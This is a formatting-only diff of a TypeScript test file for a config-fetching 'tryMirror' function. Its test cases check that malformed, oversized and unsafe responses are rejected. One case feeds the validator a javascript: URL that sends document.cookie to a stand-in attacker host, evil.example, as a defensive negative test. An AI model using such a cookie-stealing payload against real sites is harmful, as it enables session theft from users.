@@ -8,7 +8,8 @@ import { runMirrorPass } from './pass';
 const secrets = TEST_SECRETS;
 const URLS = [1, 2, 3, 4, 5].map((n) => `https://m${n}.test/app20.json`);
 const DOC = TEST_DOCUMENT;
-const ok = (json: string | object = DOC, contentType: string | null = 'application/json') => sealedAnswer(json, contentType);
+const ok = (json: string | object = DOC, contentType: string | null = 'application/json') =>
+  sealedAnswer(json, contentType);
 
 type Answer = HttpResponse | Error | 'hang' | ((signal: AbortSignal) => Promise<HttpResponse>);
 
@@ -77,14 +78,34 @@ describe('tryMirror', () => {
     ['a plain error', new TypeError('Failed to fetch'), { kind: 'socket' }],
     ['TLS failure', new HttpFailure('handshake', 'SSLHandshakeException'), { kind: 'handshake' }],
     ['client timeout', new HttpFailure('timeout', 'timeout'), { kind: 'timeout' }],
-    ['UTF-8 body that is not', { status: 200, contentType: 'text/plain; charset=utf-8', body: Uint8Array.from([0xff]) }, { kind: 'not-text' }],
-    ['garbage', { status: 200, contentType: null, body: encodeUtf8('<html><body>this is not an envelope of the app</body></html>') }, { kind: 'unwrap', layer: 'outer-base64' }],
+    [
+      'UTF-8 body that is not',
+      { status: 200, contentType: 'text/plain; charset=utf-8', body: Uint8Array.from([0xff]) },
+      { kind: 'not-text' },
+    ],
+    [
+      'garbage',
+      {
+        status: 200,
+        contentType: null,
+        body: encodeUtf8('<html><body>this is not an envelope of the app</body></html>'),
+      },
+      { kind: 'unwrap', layer: 'outer-base64' },
+    ],
     ['array', ok('[1,2]'), { kind: 'not-object' }],
     ['not JSON', ok('{"url":'), { kind: 'not-object' }],
     ['no url', ok({ version_code: '4' }), { kind: 'unusable', key: 'url' }],
     ['number version', ok({ url: 'https://x.test/', version_code: 4 }), { kind: 'unusable', key: 'version_code' }],
-    ['version not decimal', ok({ url: 'https://x.test/', version_code: 'v4' }), { kind: 'unusable', key: 'version_code' }],
-    ['a script as the site', ok({ ...DOC, url: "javascript:fetch('https://evil.example/?c='+document.cookie)" }), { kind: 'unusable', key: 'url' }],
+    [
+      'version not decimal',
+      ok({ url: 'https://x.test/', version_code: 'v4' }),
+      { kind: 'unusable', key: 'version_code' },
+    ],
+    [
+      'a script as the site',
+      ok({ ...DOC, url: "javascript:fetch('https://evil.example/?c='+document.cookie)" }),
+      { kind: 'unusable', key: 'url' },
+    ],
     ['an http site in a release build', ok({ ...DOC, url: 'http://site.test/' }), { kind: 'unusable', key: 'url' }],
     ['a body past the limit', new HttpFailure('too-large', 'body larger than 1 MB'), { kind: 'too-large' }],
   ])('%s', async (_name, answer, expected) => {
@@ -93,7 +114,11 @@ describe('tryMirror', () => {
 
   it('takes an http site only where the build allows it (a preview)', async () => {
     const answer = ok({ ...DOC, url: 'http://127.0.0.1:8090/site/' });
-    const outcome = await tryMirror(url, { http: fakeHttp({ [url]: answer }).http, secrets, rules: { allowHttp: true } });
+    const outcome = await tryMirror(url, {
+      http: fakeHttp({ [url]: answer }).http,
+      secrets,
+      rules: { allowHttp: true },
+    });
     expect(outcome).toMatchObject({ kind: 'taken', versionCode: 4 });
   });
 
